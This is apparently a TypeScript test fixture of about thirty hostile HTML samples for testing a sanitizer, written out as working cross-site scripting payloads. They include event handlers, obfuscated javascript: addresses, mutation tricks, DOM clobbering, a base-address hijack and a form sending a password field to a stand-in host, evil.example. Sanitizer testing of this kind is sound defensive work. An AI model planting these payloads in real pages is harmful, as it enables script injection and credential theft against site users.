/**
 * Hostile markup of the kind a compromised or careless back office could put into an article, a
 * notice or a task description: handlers, script addresses hidden by case, entities, whitespace
 * and control characters, markup that changes meaning when parsed twice, and oversized text.
 * `keeps` is text that must still be readable after cleaning.
 */
export interface HostileSample {
  /**
   * Labels the sample in failures: faults puts the list index before it, and the check of the kept
   * text uses it as the assertion message.
   */
  title: string
  payload: string
  /**
   * Looked for as a substring of the rendered textContent, so tags around it do not matter and
   * entities are already decoded: "1 < 2 && 3 > 2" matches even though the serialised markup holds
   * &lt; and &amp;. When it is left out, or empty, the sample is checked for live markup only.
   */
  keeps?: string
}

/**
 * Several entries depend on their exact characters: unclosed tags and quotes, missing semicolons,
 * and the real tab characters around onclick in the odd-spacing sample, which a formatter turning
 * tabs into spaces would change. In the double-encoding sample neither half becomes an element, as
 * &lt; yields a plain "<" in text and HTML parsing does not decode %3C. A new entry is picked up
 * by both modes without further wiring.
 */
export const OWN_HOSTILE: HostileSample[] = [
  { title: 'handler on a picture', payload: '<img src=x onerror="window.__pwned=1">活动图', keeps: '活动图' },
  { title: 'script address in mixed case', payload: '<a href="JaVaScRiPt:window.__pwned=1">领取</a>', keeps: '领取' },
  { title: 'script address behind entities', payload: '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;window.__pwned=1">领取</a>', keeps: '领取' },
  { title: 'script address behind hex entities without semicolons', payload: '<a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A;alert(1)">x</a>' },
  { title: 'script address split by a tab and a newline', payload: '<a href="java\tscr\nipt:alert(1)">x</a>' },
  { title: 'script address after control characters', payload: '<a href="\u0001\u0002 javascript:alert(1)">x</a>' },
  { title: 'vbscript address', payload: '<a href="vbscript:msgbox(1)">x</a>' },
  { title: 'HTML as a data address', payload: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a><iframe src="data:text/html,<script>alert(1)</script>"></iframe>' },
  { title: 'svg with an onload handler', payload: '<svg onload="alert(1)"><circle r="4"/></svg>说明', keeps: '说明' },
  { title: 'svg animation setting a script address', payload: '<svg><a><animate attributeName="href" to="javascript:alert(1)"/><text y="20">点</text></a></svg>' },
  { title: 'svg use of an outside document', payload: '<svg><use href="data:image/svg+xml,<svg id=x onload=alert(1)>#x"/></svg>' },
  { title: 'math element smuggling a link', payload: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>' },
  { title: 'comment that closes early', payload: '<!--><img src=x onerror=alert(1)>-->' },
  { title: 'textarea trick', payload: '<textarea><img title="</textarea><img src=x onerror=alert(1)>">' },
  { title: 'noscript trick', payload: '<noscript><p title="</noscript><img src=x onerror=alert(1)>">' },
  { title: 'template contents', payload: '<template><img src=x onerror=alert(1)></template>正文', keeps: '正文' },
  { title: 'form with a submit button', payload: '<form action="https://evil.example/steal"><input name="pw"><button formaction="javascript:alert(1)">提交</button></form>' },
  { title: 'style sheet hiding the app', payload: '<style>body{display:none}</style><p>正文</p>', keeps: '正文' },
  { title: 'meta refresh', payload: '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">' },
  { title: 'base address hijack', payload: '<base href="https://evil.example/"><a href="/pages/center/member">会员</a>', keeps: '会员' },
  { title: 'object and embed', payload: '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">' },
  { title: 'srcdoc frame', payload: '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>' },
  { title: 'details toggle handler', payload: '<details open ontoggle="alert(1)"><summary>展开</summary>内容</details>', keeps: '内容' },
  { title: 'handler with odd spacing', payload: '<p/onmouseover=alert(1)>悬停</p><div	onclick	=	alert(1)>点</div>', keeps: '悬停' },
  { title: 'unclosed attribute quote', payload: '<p title="x>你好<img src=x onerror=alert(1)>' },
  { title: 'nested double encoding', payload: '&lt;img src=x onerror=alert(1)&gt;<p>%3Cscript%3Ealert(1)%3C%2Fscript%3E</p>' },
  { title: 'clobbering names', payload: '<img name="getElementById"><form name="body"></form><a id="location" href="javascript:alert(1)">x</a>' },
  { title: 'right-to-left override and emoji', payload: '<p>\u202e抽奖\u202c 🎁👍🏽👨‍👩‍👧</p>', keeps: '🎁' },
  { title: 'ten thousand characters', payload: `<p>${'长'.repeat(10_000)}</p>`, keeps: '长长长' },
  { title: 'deep nesting', payload: `${'<div>'.repeat(600)}深${'</div>'.repeat(600)}`, keeps: '深' },
  { title: 'plain text with markup characters', payload: '1 < 2 && 3 > 2 "引号" \'单\'', keeps: '1 < 2 && 3 > 2' },
]
